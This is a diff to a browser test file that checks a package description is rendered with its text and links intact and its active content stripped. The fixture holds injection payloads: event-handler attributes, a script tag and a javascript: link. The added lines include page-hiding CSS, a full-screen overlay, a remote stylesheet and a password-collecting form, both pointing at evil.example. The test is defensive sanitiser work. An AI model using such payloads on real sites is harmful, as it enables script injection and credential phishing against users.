@@ -610,7 +610,11 @@ test('a package description keeps its text and links but runs nothing', async ({
     name: 'Hostile Pack',
     description: 'Looks harmless.',
     longDescription:
-      '<p onclick="window.__ran=1">Read the <a href="https://gym.example/terms">terms</a>.</p><img src="x" onerror="window.__ran=2"><script>window.__ran=3</script><a href="javascript:window.__ran=4">more</a>',
+      '<p onclick="window.__ran=1">Read the <a href="https://gym.example/terms">terms</a>.</p><img src="x" onerror="window.__ran=2"><script>window.__ran=3</script><a href="javascript:window.__ran=4">more</a>' +
+      '<style>main{visibility:hidden}</style><p style="position:fixed;inset:0;background:red">Cover</p>' +
+      '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0">' +
+      '<form action="https://evil.example/"><label>Confirm your password<input type="password"></label>' +
+      '<textarea>x</textarea><select><option>a</option></select><button>Confirm</button></form>',
     hasTax: false,
     availableOnMemberApp: true,
     rawTaxRatePercentage: 0,
@@ -651,4 +655,12 @@ test('a package description keeps its text and links but runs nothing', async ({
   await expect(details.locator('[onclick], [onerror], script, a[href^="javascript:"]')).toHaveCount(
     0,
   );
+  // Nor anything that restyles the app or asks for input.
+  await expect(details.getByText('Cover')).toBeVisible();
+  await expect(
+    details.locator('style, [style*="fixed"], link, meta, form, input, textarea, select'),
+  ).toHaveCount(0);
+  await expect(details.getByRole('button', { name: 'Confirm', exact: true })).toHaveCount(0);
+  await expect(page.locator('style', { hasText: 'visibility:hidden' })).toHaveCount(0);
+  await expect(details.getByRole('heading', { name: 'Hostile Pack' })).toBeVisible();
 });
